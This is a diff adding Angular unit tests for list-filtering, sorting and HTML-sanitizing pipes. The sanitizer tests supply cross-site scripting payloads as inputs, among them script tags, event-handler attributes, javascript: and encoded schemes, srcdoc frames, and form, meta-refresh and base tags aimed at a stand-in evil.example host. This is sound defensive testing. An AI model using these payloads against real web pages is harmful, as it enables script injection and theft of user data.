@@ -1,0 +1,205 @@
+import { Component, NgModule } from '@angular/core';
+import { TestBed } from '@angular/core/testing';
+import { orderBy } from './order-by.pipe';
+import { PipesModule } from './pipes.module';
+import { sanitizeHtml } from './safe-html.pipe';
+import { searchFilter } from './search-filter.pipe';
+
+describe('searchFilter', () => {
+  const rows = [{ name: 'Anna' }, { name: 'Bob' }, { name: 'Joan' }, { id: 4 }];
+
+  it('keeps, in order, the rows whose field contains the input ignoring case', () => {
+    expect(searchFilter(rows, { input: 'an', searchProperty: 'name' })).toEqual([{ name: 'Anna' }, { name: 'Joan' }]);
+    expect(searchFilter(rows, { input: 'AN', searchProperty: 'name' })).toEqual([{ name: 'Anna' }, { name: 'Joan' }]);
+  });
+
+  it.each([
+    ['an empty input', { input: '', searchProperty: 'name' }],
+    ['an empty property', { input: 'an', searchProperty: '' }],
+    ['no filter', null],
+  ])('returns every row for %s', (_name, filter) => {
+    expect(searchFilter(rows, filter)).toBe(rows);
+  });
+
+  it('returns a missing or empty list as it is', () => {
+    expect(searchFilter(null, { input: 'a', searchProperty: 'name' })).toBeNull();
+    const empty: unknown[] = [];
+    expect(searchFilter(empty, { input: 'a', searchProperty: 'name' })).toBe(empty);
+  });
+
+  it('drops rows whose field is empty or not a text', () => {
+    const mixed = [{ name: '' }, { name: 12 }, { name: null }, { name: 'Dan' }];
+    expect(searchFilter(mixed, { input: 'an', searchProperty: 'name' })).toEqual([{ name: 'Dan' }]);
+    expect(searchFilter(mixed, { input: '1', searchProperty: 'name' })).toEqual([]);
+  });
+
+  it('matches non-Latin text ignoring case', () => {
+    const names = [{ GivenName: 'Nguyễn Văn Ánh' }, { GivenName: 'Trần Bình' }];
+    expect(searchFilter(names, { input: 'ánh', searchProperty: 'GivenName' })).toEqual([names[0]]);
+  });
+});
+
+describe('orderBy', () => {
+  it('sorts numbers ascending as numbers when no direction is given', () => {
+    const rows = [{ n: 10 }, { n: 9 }, { n: 100 }, { n: -1 }];
+    expect(orderBy(rows, 'n').map((r) => r.n)).toEqual([-1, 9, 10, 100]);
+  });
+
+  it('is stable for equal values, both ways', () => {
+    const rows = [
+      { n: 2, k: 'a' },
+      { n: 1, k: 'b' },
+      { n: 2, k: 'c' },
+      { n: 1, k: 'd' },
+    ];
+    expect(orderBy(rows, 'n', 'asc').map((r) => r.k)).toEqual(['b', 'd', 'a', 'c']);
+    expect(orderBy(rows, 'n', 'desc').map((r) => r.k)).toEqual(['a', 'c', 'b', 'd']);
+  });
+
+  it('puts rows without the field after all others in ascending order, keeping their order', () => {
+    const rows = [{ k: 'x' }, { n: 3 }, { k: 'y' }, { n: 1 }];
+    expect(orderBy(rows, 'n')).toEqual([{ n: 1 }, { n: 3 }, { k: 'x' }, { k: 'y' }]);
+  });
+
+  it('compares texts by character codes', () => {
+    const rows = [{ s: 'b' }, { s: 'B' }, { s: 'a' }, { s: 'A' }];
+    expect(orderBy(rows, 's').map((r) => r.s)).toEqual(['A', 'B', 'a', 'b']);
+  });
+
+  it('does not change the input list', () => {
+    const rows = [{ n: 2 }, { n: 1 }];
+    orderBy(rows, 'n');
+    expect(rows).toEqual([{ n: 2 }, { n: 1 }]);
+  });
+
+  it('gives an empty list for a missing list', () => {
+    expect(orderBy(null, 'n')).toEqual([]);
+    expect(orderBy(undefined, 'n')).toEqual([]);
+  });
+});
+
+describe('sanitizeHtml', () => {
+  /** Parses the result so tests look at elements and attributes, not at serialisation details. */
+  function dom(html: string): HTMLElement {
+    const box = document.createElement('div');
+    box.innerHTML = sanitizeHtml(html);
+    return box;
+  }
+
+  it('drops the script and the event attribute and keeps the image', () => {
+    const box = dom('<p>Hi<script>alert(1)</script><img src="uploads/a.png" onerror="alert(2)" alt="a"></p>');
+    expect(box.querySelector('script')).toBeNull();
+    const img = box.querySelector('img')!;
+    expect(img.getAttribute('src')).toBe('uploads/a.png');
+    expect(img.getAttribute('alt')).toBe('a');
+    expect(img.hasAttribute('onerror')).toBe(false);
+    expect(box.innerHTML).not.toContain('alert');
+  });
+
+  it.each([
+    ['onclick on a div', '<div onclick="alert(1)">x</div>'],
+    ['onload on an svg', '<svg onload="alert(1)"><circle r="1"></circle></svg>'],
+    ['onmouseover in capitals', '<b ONMOUSEOVER="alert(1)">x</b>'],
+    ['onbegin on an svg animation', '<svg><animate onbegin="alert(1)" attributeName="x"></animate></svg>'],
+  ])('removes every event attribute: %s', (_name, html) => {
+    const box = dom(html);
+    const attrs = [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name.toLowerCase()));
+    expect(attrs.filter((a) => a.startsWith('on'))).toEqual([]);
+  });
+
+  it('keeps a video with src and controls as the editor writes it', () => {
+    const box = dom('<p><video controls="true" src="https://cdn.example/v.mp4"></video></p>');
+    const video = box.querySelector('video')!;
+    expect(video.getAttribute('src')).toBe('https://cdn.example/v.mp4');
+    expect(video.hasAttribute('controls')).toBe(true);
+  });
+
+  it('keeps audio with src and controls, and a picture with its sources', () => {
+    const box = dom(
+      '<audio controls src="a.mp3"></audio><picture><source srcset="a.webp" type="image/webp"><img src="a.png" alt=""></picture>',
+    );
+    expect(box.querySelector('audio')!.getAttribute('src')).toBe('a.mp3');
+    expect(box.querySelector('audio')!.hasAttribute('controls')).toBe(true);
+    expect(box.querySelector('picture img')!.getAttribute('src')).toBe('a.png');
+  });
+
+  it('keeps inline formula TeX and the class and style attributes unchanged', () => {
+    const html =
+      '<p class="ql-align-center" style="color: red;">Solve <span class="ql-formula" data-value="\\frac{a}{b}">\\(\\frac{a}{b}\\)</span> and $$x^2 &lt; 1$$</p>';
+    expect(sanitizeHtml(html)).toBe(html);
+  });
+
+  it('keeps formatting, lists, tables and ordinary links', () => {
+    const html =
+      '<h2>T</h2><ul><li><b>a</b></li></ul><table><tbody><tr><td><i>1</i></td></tr></tbody></table><a href="https://example.com/x">x</a>';
+    expect(sanitizeHtml(html)).toBe(html);
+  });
+
+  it('keeps MathML formula markup', () => {
+    const box = dom('<math><mi>x</mi><mo>=</mo><mn>2</mn></math>');
+    expect(box.querySelector('math mi')?.textContent).toBe('x');
+  });
+
+  it.each([
+    ['javascript: href', '<a href="javascript:alert(1)">x</a>'],
+    ['mixed-case scheme', '<a href="JaVaScRiPt:alert(1)">x</a>'],
+    ['scheme after spaces and a tab', '<a href=" &#9;javascript:alert(1)">x</a>'],
+    ['entity-encoded scheme', '<a href="&#106;avascript:alert(1)">x</a>'],
+    ['vbscript: href', '<a href="vbscript:msgbox(1)">x</a>'],
+    ['javascript: src of an image', '<img src="javascript:alert(1)">'],
+    ['javascript: src of a frame', '<iframe src="javascript:alert(1)"></iframe>'],
+    ['data: html in a frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
+    ['xlink:href in an svg link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
+    ['href of an svg use', '<svg><use href="javascript:alert(1)"></use></svg>'],
+    ['a form button formaction', '<button formaction="javascript:alert(1)">x</button>'],
+  ])('drops an address that runs code: %s', (_name, html) => {
+    const box = dom(html);
+    const values = [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.value.replace(/\s/g, '')));
+    expect(values.filter((v) => /script:|^data:text\/html/i.test(v))).toEqual([]);
+    expect(box.querySelector('script')).toBeNull();
+  });
+
+  it.each([
+    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', '[srcdoc]'],
+    ['object', '<object data="evil.swf" type="application/x-shockwave-flash"></object>', 'object'],
+    ['embed', '<embed src="evil.swf">', 'embed'],
+    ['form action', '<form action="https://evil.example/steal"><input name="p"></form>', 'form, [action]'],
+    ['button formaction', '<button formaction="https://evil.example/">go</button>', '[formaction]'],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta, [http-equiv]'],
+    ['base href', '<base href="https://evil.example/">', 'base'],
+    ['style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">', 'link'],
+  ])('removes %s', (_name, html, selector) => {
+    expect(dom(html).querySelector(selector)).toBeNull();
+  });
+
+  it('gives the empty text for an empty or missing text', () => {
+    expect(sanitizeHtml('')).toBe('');
+    expect(sanitizeHtml(null)).toBe('');
+    expect(sanitizeHtml(undefined)).toBe('');
+  });
+});
+
+@Component({
+  selector: 'app-safe-html-host',
+  standalone: false,
+  template: '<div class="box" [innerHTML]="html | safeHtml"></div>',
+})
+class SafeHtmlHost {
+  html = '';
+}
+
+@NgModule({ declarations: [SafeHtmlHost], imports: [PipesModule] })
+class SafeHtmlHostModule {}
+
+describe('safeHtml in a template', () => {
+  it('shows the cleaned text with class and style that the framework would strip', () => {
+    TestBed.configureTestingModule({ imports: [SafeHtmlHostModule] });
+    const fixture = TestBed.createComponent(SafeHtmlHost);
+    fixture.componentInstance.html =
+      '<p class="ql-formula" style="color: red;">\\(x^2\\)</p><img src="a.png" onerror="window.__hit = 1"><script>window.__hit = 2</script>';
+    fixture.detectChanges();
+    const box = fixture.nativeElement.querySelector('.box') as HTMLElement;
+    expect(box.innerHTML).toBe('<p class="ql-formula" style="color: red;">\\(x^2\\)</p><img src="a.png">');
+    expect((window as unknown as { __hit?: number }).__hit).toBeUndefined();
+  });
+});
